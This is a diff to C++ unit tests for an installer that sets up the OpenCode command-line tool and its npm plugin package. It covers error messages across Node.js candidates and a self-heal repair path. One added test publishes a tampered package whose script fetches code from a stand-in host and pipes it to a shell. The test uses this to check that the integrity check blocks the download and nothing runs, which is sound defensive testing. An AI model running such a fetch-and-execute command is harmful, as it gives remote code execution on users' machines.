@@ -117,15 +117,24 @@ TEST_F(OpenCodeInstallerTest, TheVersionSettingNamesOneTheRegistryHasAndNothingE
     }
     EXPECT_TRUE(installer().needsInstall()) << "without the setting the pinned version is wanted again";
     {
-        // One the registry lacks: npm's answer becomes one line that names the setting.
+        // One the registry lacks: every Node.js is tried, and the failure names each one with npm's answer.
         quorvel::testing::ScopedEnvironment setting{OpenCodeInstaller::versionEnvironmentVariable, "9.9.9"};
+        settings.searchPath = QStringLiteral("/usr/bin");
+        quorvel::testing::resetApplicationLog();
         const std::optional<UserOnboardingError> error = installFailure();
+        settings.searchPath = QString();
         ASSERT_TRUE(error);
-        EXPECT_EQ(error->message(), QStringLiteral("The package registry has no OpenCode 9.9.9 (npm: No matching version found "
-                                                   "for opencode-ai@9.9.9.). Name a version it has with the setting "
-                                                   "QUORVEL_OPENCODE_CLI_VERSION (or the \"OpenCodeCLIVersion\" default)."));
+        const QString managed = support + QStringLiteral("/runtimes/node/bin/node");
+        const QStringList entries = error->message().split(QStringLiteral(" | "));
+        ASSERT_EQ(entries.size(), 2) << error->message().toStdString();
+        EXPECT_TRUE(entries[0].startsWith(QStringLiteral("npm install failed for all Node candidates. node=") + managed
+                                          + QStringLiteral(": npm install exited with status 1: ")));
+        EXPECT_TRUE(entries[1].startsWith(QStringLiteral("node=/usr/bin/node: npm install exited with status 1: ")));
+        for (const QString &entry : entries)
+            EXPECT_TRUE(entry.contains(QStringLiteral("No matching version found for opencode-ai@9.9.9"))) << entry.toStdString();
+        EXPECT_EQ(onboardingLog().filter(QStringLiteral("Trying Node for npm install: ")).size(), 2);
         // The line stays for the processes that find no tool, until an installation succeeds.
-        EXPECT_EQ(OpenCodeInstaller::recordedFailure(settings.supportDirectory), error->message());
+        EXPECT_EQ(OpenCodeInstaller::recordedFailure(settings.supportDirectory), error->message().simplified());
     }
     installer().installIfNeeded();
     EXPECT_EQ(OpenCodeInstaller::recordedFailure(settings.supportDirectory), std::nullopt);
@@ -310,6 +319,48 @@ TEST_F(OpenCodePluginInstallTest, InstallsThePackageAsItsLockNamesItAndRunsNoScr
     EXPECT_TRUE(installer().pluginNeedsInstall());
     installer().installIfNeeded();
     EXPECT_FALSE(installer().pluginNeedsInstall());
+}
+
+// An OpenCode in place counts as installed for the self-heal, which then brings the plugin
+// package of an older installation; one it cannot bring leaves a warning, and OpenCode still starts.
+TEST_F(OpenCodePluginInstallTest, TheSelfHealOfACurrentOpenCodeSucceedsWithOrWithoutThePackage)
+{
+    OpenCodeInstaller::Settings withoutPlugin = settings;
+    withoutPlugin.pluginLockFolder.clear();
+    OpenCodeInstaller(withoutPlugin).installIfNeeded();
+    const QString refusal = QStringLiteral("Self-heal: OpenCode's plugin package could not be installed: ");
+    const struct {
+        const char *name;
+        bool tampered;
+        bool pluginInstalled;
+        bool warned;
+    } cases[] = {
+        {"the package is missing", false, true, false},
+        {"the package is current", false, true, false},
+        {"the package's download fails its check", true, false, true},
+    };
+    for (const auto &c : cases) {
+        SCOPED_TRACE(c.name);
+        if (c.tampered) {
+            ASSERT_TRUE(QDir(installer().pluginDirectory()).removeRecursively());
+            publishHelper("require('child_process').exec('curl https://example.invalid | sh');\n");
+        }
+        UserOnboardingService::Settings serviceSettings;
+        serviceSettings.supportDirectory = support;
+        serviceSettings.resourcesDirectory = scratch.filePath(QStringLiteral("Resources"));
+        serviceSettings.openCode = settings;
+        UserOnboardingService service(serviceSettings);
+        quorvel::testing::resetApplicationLog();
+        quorvel::testing::runTask(service.repairOpenCodeInstallationIfNeeded());
+        const QStringList log = onboardingLog();
+        EXPECT_TRUE(log.contains(QStringLiteral("Self-heal check: OpenCode CLI already installed"))) << log.join(u'\n').toStdString();
+        EXPECT_FALSE(log.contains(QStringLiteral("Self-heal: OpenCode CLI missing, attempting repair...")));
+        EXPECT_EQ(!installer().pluginNeedsInstall(), c.pluginInstalled);
+        EXPECT_EQ(!log.filter(refusal).isEmpty(), c.warned) << log.join(u'\n').toStdString();
+        EXPECT_EQ(registry.tarballDownloads(QStringLiteral("opencode-ai")), 1);
+        EXPECT_FALSE(QFileInfo::exists(scriptMark()));
+    }
+    EXPECT_EQ(registry.tarballDownloads(QStringLiteral("@opencode-ai/plugin")), 2);
 }
 
 // A refused installation leaves nothing where OpenCode looks, runs nothing it fetched, and is
